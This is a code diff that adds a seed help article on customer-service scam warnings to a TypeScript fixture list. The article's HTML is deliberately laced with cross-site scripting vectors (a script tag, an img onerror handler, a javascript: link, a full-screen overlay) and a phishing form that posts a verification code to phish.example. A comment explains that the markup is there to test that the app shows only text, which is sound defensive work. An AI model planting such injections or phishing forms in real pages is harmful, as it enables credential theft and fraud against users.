@@ -118,6 +118,8 @@ export const helpArticles: SeedArticle[] = [
   { id: 11, cid: '3', title: '提现多久到账？', picture: 'article-promo', daysAgo: 26, view: 702, content: p('提现申请提交后，平台会在3个工作日内审核并打款至您的默认支付宝账号，到账后提现记录显示“已到账”。') },
   { id: 12, cid: '3', title: '如何修改绑定的手机号？', picture: 'article-account', daysAgo: 20, view: 455, content: p('在“我的”页面点击头像进入“设置中心”，点击“手机号码”，输入新的手机号并完成短信验证即可。') },
   { id: 13, cid: '3', title: '如何成为Tavrel技师？', picture: 'article-join', daysAgo: 12, view: 988, content: p('在“我的”页面点击“成为技师”，填写所在地区、姓名和手机号并完成短信验证后提交申请。平台会在3个工作日内审核，审核通过后安排线下培训。') },
+  // Its HTML carries what a compromised backend might send; the app must show only the text.
+  { id: 14, cid: '3', title: '谨防冒充客服的诈骗', picture: 'article-service', daysAgo: 8, view: 367, content: `${p('Tavrel客服不会以退款、理赔为由索要您的验证码或银行卡密码。如遇可疑来电，请挂断后拨打官方客服电话400-886-5200核实。')}<script>window.__hostile = 'script'</script><img src="x" onerror="window.__hostile = 'onerror'" alt=""><p><a href="javascript:window.__hostile = 'link'">领取补偿</a></p><form action="https://phish.example/"><input name="code" placeholder="验证码"></form><div style="position:fixed;inset:0;background:red">遮罩</div>` },
 ]
 
 /** Articles per page of the help list. */
